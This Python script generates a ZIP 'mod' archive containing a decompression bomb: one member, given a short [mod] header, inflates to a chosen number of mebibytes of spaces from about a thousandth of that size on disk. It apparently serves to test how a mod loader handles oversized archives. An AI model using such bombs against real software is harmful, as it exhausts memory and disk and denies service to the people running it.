#!/usr/bin/env python3
"""make_mod_bomb.py OUT.zip MEMBER MIB: a .zip mod whose MEMBER inflates to MIB MiB (a short
[mod] section, then spaces) from about a thousandth of that on disk; when MEMBER is not mod.ini
a small mod.ini stands beside it. zlib makes the stream: one MiB compressed once and closed
with a full flush, so that it decodes on its own, then repeated."""
import struct
import sys
import zlib

MIB = 1 << 20


def segment(data):
    c = zlib.compressobj(9, zlib.DEFLATED, -15)
    return c.compress(data) + c.flush(zlib.Z_FULL_FLUSH)


def bomb(mib):
    head = b"[mod]\nname = Bomb\n"
    first = head + b" " * (MIB - len(head))
    rest = b" " * MIB
    crc = zlib.crc32(first)
    for _ in range(mib - 1):
        crc = zlib.crc32(rest, crc)
    end = zlib.compressobj(9, zlib.DEFLATED, -15).flush(zlib.Z_FINISH)  # the final, empty block
    return segment(first) + segment(rest) * (mib - 1) + end, crc, mib * MIB


def main():
    out, member, mib = sys.argv[1], sys.argv[2], int(sys.argv[3])
    members = []
    if member != "mod.ini":
        ini = b"[mod]\nname = Bomb\n"
        members.append(("mod.ini", 0, ini, zlib.crc32(ini), len(ini)))
    data, crc, size = bomb(mib)
    members.append((member, 8, data, crc, size))
    body, central = b"", b""
    for name, method, packed, crc, size in members:
        raw = name.encode()
        central += struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 20, 20, 0, method, 0, 0, crc, len(packed), size,
                               len(raw), 0, 0, 0, 0, 0, len(body)) + raw
        body += struct.pack("<IHHHHHIIIHH", 0x04034B50, 20, 0, method, 0, 0, crc, len(packed), size, len(raw), 0)
        body += raw + packed
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, len(members), len(members), len(central), len(body), 0)
    with open(out, "wb") as f:
        f.write(body + central + end)


if __name__ == "__main__":
    main()
